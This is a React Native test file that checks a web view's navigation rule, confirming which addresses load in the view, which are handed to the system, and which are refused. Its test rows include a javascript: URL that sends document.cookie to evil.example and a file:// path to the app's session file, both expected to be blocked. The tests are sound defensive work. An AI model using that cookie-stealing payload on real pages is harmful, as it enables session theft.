import { act, fireEvent, render, screen } from '@testing-library/react-native';
import { Linking } from 'react-native';

import { stayOnOrigin } from '../kit/modals/pageNavigation';

import { fakeLinking } from './__fakes__/linking';
import { TAP_WINDOW_MS } from './webViewProps';

// The real page view over the real web-view library: only the native view and the library's
// native module are stand-ins, so a test sees what the library does with each address the page
// moves to before the app is asked, and what it hands to the system by itself.
const mockNativeModule = { shouldStartLoadWithLockIdentifier: jest.fn(), isFileUploadSupported: jest.fn(async () => false) };
jest.mock('react-native-webview/lib/NativeRNCWebViewModule', () => ({ __esModule: true, default: mockNativeModule }));
const { WebPage } = jest.requireActual<typeof import('./webView')>('./webView');

const HOME = 'https://help.velmora.example/chat';

type NativeRequest = { url: string; navigationType: 'click' | 'other'; isTopFrame: boolean; lockIdentifier: number };

let lock = 0;

/** The native view asks whether the page may move to `url`; the answer the library gives it. */
async function pageMovesTo(url: string, navigationType: NativeRequest['navigationType'], isTopFrame = true): Promise<boolean> {
  const view = screen.UNSAFE_getByType('RNCWebView' as unknown as React.ComponentType);
  lock += 1;
  const asked = lock;
  const onShouldStart = view.props.onShouldStartLoadWithRequest as (event: { nativeEvent: NativeRequest }) => void;
  await act(async () => onShouldStart({ nativeEvent: { url, navigationType, isTopFrame, lockIdentifier: asked } }));
  const answer = mockNativeModule.shouldStartLoadWithLockIdentifier.mock.calls.find(([, id]) => id === asked);
  if (answer === undefined) throw new Error(`the view was given no answer for ${url}`);
  return answer[0] as boolean;
}

/** Everything handed to the system: by the library itself, or by the app's own opener. */
const opened = () => [...jest.mocked(Linking.openURL).mock.calls.map(([url]) => url as string), ...fakeLinking.opened];

beforeEach(() => {
  mockNativeModule.shouldStartLoadWithLockIdentifier.mockClear();
  jest.mocked(Linking.openURL).mockClear();
});

describe('a web page shown with the rule of a site', () => {
  const TEL = 'tel:+971500000000';
  const rows: [string, string, NativeRequest['navigationType'], boolean, string[]][] = [
    ['a page of the site, tapped', 'https://help.velmora.example/faq', 'click', true, []],
    ['a page of the site the page moved to', 'https://help.velmora.example/chat/2', 'other', true, []],
    ['an https redirect elsewhere, with no tap', 'https://velmora-login.example/sign-in', 'other', false, []],
    ['a link elsewhere, tapped', 'https://elsewhere.example/page', 'click', false, ['https://elsewhere.example/page']],
    ["the app's own scheme", 'velmora://logout', 'other', false, []],
    ['a store page', 'market://details?id=com.velmora.fake', 'other', false, []],
    ['an Android intent', 'intent://scan#Intent;scheme=zxing;package=com.fake;end', 'other', false, []],
    ['a text message', 'sms:+971500000000?body=Hello', 'other', false, []],
    ['a chat app', 'whatsapp://send?text=Hello', 'other', false, []],
    ['a file of the device', 'file:///data/data/com.velmora.candidate/shared_prefs/session.xml', 'other', false, []],
    ['a script address', 'javascript:fetch("https://evil.example/?"+document.cookie)', 'other', false, []],
    ['a call, with no tap', TEL, 'other', false, []],
    ['a call, tapped', TEL, 'click', false, [TEL]],
    ['a mail address, tapped', 'mailto:help@velmora.example', 'click', false, ['mailto:help@velmora.example']],
    ["the app's own scheme, tapped", 'velmora://logout', 'click', false, []],
    ['a store page, tapped', 'market://details?id=com.velmora.fake', 'click', false, []],
  ];

  test.each(rows)('%s: %s (%s) is put to the rule; loads in the view: %p; opened outside: %p', async (_case, url, how, loads, outside) => {
    const rule = jest.fn(stayOnOrigin(HOME));
    render(<WebPage uri={HOME} shouldLoad={rule} />);
    expect(await pageMovesTo(url, how)).toBe(loads);
    expect(rule.mock.calls.map(([asked]) => asked)).toEqual([url]);
    expect(opened()).toEqual(outside);
  });

  test('what a frame inside the page loads is not put to the rule; a frame of another scheme loads nothing', async () => {
    const rule = jest.fn(stayOnOrigin(HOME));
    render(<WebPage uri={HOME} shouldLoad={rule} />);
    expect(await pageMovesTo('https://video.example/embed/1', 'other', false)).toBe(true);
    expect(await pageMovesTo('intent://video#Intent;end', 'other', false)).toBe(false);
    expect(rule).not.toHaveBeenCalled();
    expect(opened()).toEqual([]);
  });

  test('opens no window of its own, which would load what it is given unasked', () => {
    render(<WebPage uri={HOME} shouldLoad={stayOnOrigin(HOME)} />);
    expect(screen.UNSAFE_getByType('RNCWebView' as unknown as React.ComponentType).props.setSupportMultipleWindows).toBe(false);
  });
});

describe("on Android, where every move is reported alike, a tap is the reader's touch just before it", () => {
  const ELSEWHERE = 'https://elsewhere.example/page';
  const touchAndWait = async (ms: number) => {
    fireEvent(screen.UNSAFE_getByType('RNCWebView' as unknown as React.ComponentType), 'touchEnd');
    jest.advanceTimersByTime(ms);
  };

  beforeEach(() => jest.useFakeTimers());
  afterEach(() => jest.useRealTimers());

  test.each([
    ['a link elsewhere, just after a touch', ELSEWHERE, 0, [ELSEWHERE]],
    ['a mail address, within the second after a touch', 'mailto:help@velmora.example', TAP_WINDOW_MS, ['mailto:help@velmora.example']],
    ['a move elsewhere a while after the last touch', ELSEWHERE, TAP_WINDOW_MS + 1, []],
    ["the app's own scheme, just after a touch", 'velmora://logout', 0, []],
  ] as const)('%s: %s', async (_case, url, wait, outside) => {
    const rule = jest.fn(stayOnOrigin(HOME));
    render(<WebPage uri={HOME} shouldLoad={rule} />);
    await touchAndWait(wait);
    expect(await pageMovesTo(url, 'other')).toBe(false);
    expect(opened()).toEqual(outside);
  });

  test('with no touch at all, a move elsewhere is refused without a word', async () => {
    render(<WebPage uri={HOME} shouldLoad={stayOnOrigin(HOME)} />);
    expect(await pageMovesTo(ELSEWHERE, 'other')).toBe(false);
    expect(opened()).toEqual([]);
  });
});

describe('a web page with no rule', () => {
  test.each([
    ['a page anywhere', 'https://www.linkedin.example/checkpoint', 'other', true],
    ['a store page', 'market://details?id=com.linkedin.android', 'click', false],
    ['an Android intent', 'intent://profile#Intent;scheme=linkedin;end', 'other', false],
  ] as const)('%s: loads %p, and nothing is handed to the system', async (_case, url, how, loads) => {
    render(<WebPage uri="https://www.linkedin.example/oauth" />);
    expect(await pageMovesTo(url, how)).toBe(loads);
    expect(opened()).toEqual([]);
  });
});
